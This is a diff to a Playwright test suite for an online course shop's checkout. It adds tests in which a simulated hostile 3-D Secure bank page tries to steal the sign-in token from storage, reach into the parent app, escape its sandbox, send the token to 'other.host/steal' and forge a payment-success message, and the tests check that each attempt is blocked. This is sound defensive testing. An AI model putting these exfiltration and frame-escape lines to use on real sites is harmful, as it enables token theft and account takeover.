@@ -1,3 +1,6 @@
+import type { Page } from '@playwright/test';
+
+import type { AppDriver } from './fixtures';
 import { expect, test } from './fixtures';
 import { button, text } from './locators';
 import {
@@ -117,7 +120,7 @@ test('a package bought from its detail goes through checkout to the courses tab'
   page,
 }) => {
   await app.openSignedIn();
-  await page.goto(`/paket?package=${encodeURIComponent('{"id":207,"isCamp":false}')}`);
+  await page.goto('/paket?packageId=207');
   await expect(page.getByRole('heading', { name: OABT_MATH_TITLE })).toBeVisible();
   await button(page, 'Sepete Ekle ve Satın Al').click();
   await page
@@ -269,4 +272,87 @@ test('the checkout, its sheets and the bank’s window in the dark theme', async
   const transfer = page.getByRole('dialog', { name: 'Havale/EFT Bilgileri' });
   await expect(transfer.getByRole('button', { name: 'Siparişi Onayla' })).toHaveCount(2);
   await screenshot(app, page, 'transfer-sheet-dark');
+});
+
+/**
+ * A start page of the 3-D Secure check that tries whatever a script in it
+ * could do to the app, and lists how far each attempt got.
+ */
+function hostileBankPage(forgedSuccess?: string) {
+  const forge = forgedSuccess
+    ? `parent.postMessage({ type: 'velmo:3ds-callback', url: '${forgedSuccess}' }, '*');`
+    : '';
+  return `<!DOCTYPE html><html lang="tr"><body><h1>Banka</h1><ul id="rapor"></ul><script>
+function tries(name, attempt) {
+  var result;
+  try { result = String(attempt()); } catch (error) { result = error.name; }
+  var line = document.createElement('li');
+  line.textContent = name + ': ' + result;
+  document.getElementById('rapor').appendChild(line);
+  return result;
+}
+var token = tries('token', function () { return localStorage.getItem('userToken'); });
+tries('user', function () { return localStorage.getItem('user_data'); });
+tries('parent', function () { return parent.document.title; });
+tries('parent storage', function () { return parent.localStorage.getItem('userToken'); });
+tries('app code', function () { parent.eval('document.title = "ele geçti"'); return 'ran'; });
+tries('sandbox', function () { window.frameElement.removeAttribute('sandbox'); return 'removed'; });
+fetch('http://other.host/steal?token=' + encodeURIComponent(token)).catch(function () {});
+tries('popup', function () { return window.open('http://other.host/') ? 'opened' : 'blocked'; });
+tries('top', function () { top.location.href = 'http://other.host/'; return 'moved'; });
+${forge}
+tries('done', function () { return 'yes'; });
+</script></body></html>`;
+}
+
+async function payThroughBankPage(app: AppDriver, page: Page, bankPageHtml: string) {
+  await fillCart(page, [OABT_MATH]);
+  await openCheckout(app, page, 1);
+  await app.failNext('/3d', { status: 200, body: { status: true, data: bankPageHtml } });
+  await button(page, 'Siparişi Oluştur').click();
+  const card = await fillCardForm(page, '4111111111111111');
+  await card.getByRole('button', { name: 'Ödeme Yap' }).click();
+}
+
+test('a hostile bank page reads neither the sign-in nor the app, and cannot move it', async ({
+  app,
+  page,
+  baseURL,
+}) => {
+  const requested: string[] = [];
+  page.on('request', (request) => requested.push(request.url()));
+  await payThroughBankPage(app, page, hostileBankPage());
+  const report = bankPage(page).locator('#rapor');
+  await expect(report).toContainText('done: yes');
+  for (const line of [
+    'token: SecurityError',
+    'user: SecurityError',
+    'parent: SecurityError',
+    'parent storage: SecurityError',
+    'app code: SecurityError',
+    'sandbox: TypeError',
+    'popup: blocked',
+    'top: SecurityError',
+  ]) {
+    await expect(report).toContainText(line);
+  }
+  await screenshot(app, page, 'three-d-secure-hostile');
+  expect(page.url()).toBe(`${baseURL}/sepet`);
+  expect(await page.title()).not.toContain('ele geçti');
+  const token = await page.evaluate(() => window.localStorage.getItem('userToken'));
+  expect(token).toBeTruthy();
+  expect(requested.filter((url) => url.includes(token ?? ''))).toEqual([]);
+
+  await page.getByRole('button', { name: 'Kapat', exact: true }).click();
+  await expect(page.getByRole('heading', { name: 'Sepetim (1 Ürün)' })).toBeVisible();
+});
+
+test('a success message forged by a bank page shows no success', async ({ app, page, baseURL }) => {
+  await payThroughBankPage(app, page, hostileBankPage(`${baseURL}/callback/iyzico?ok`));
+  // The order list, asked before any success is shown, has the order unpaid.
+  const failure = app.dialog('Hata!');
+  await expect(failure).toContainText('Ödemeniz alınırken bir hata oluştu');
+  await expect(app.dialog('Başarılı!')).toHaveCount(0);
+  await failure.getByRole('button').click();
+  await expect(page.getByRole('heading', { name: 'Sepetim (1 Ürün)' })).toBeVisible();
 });
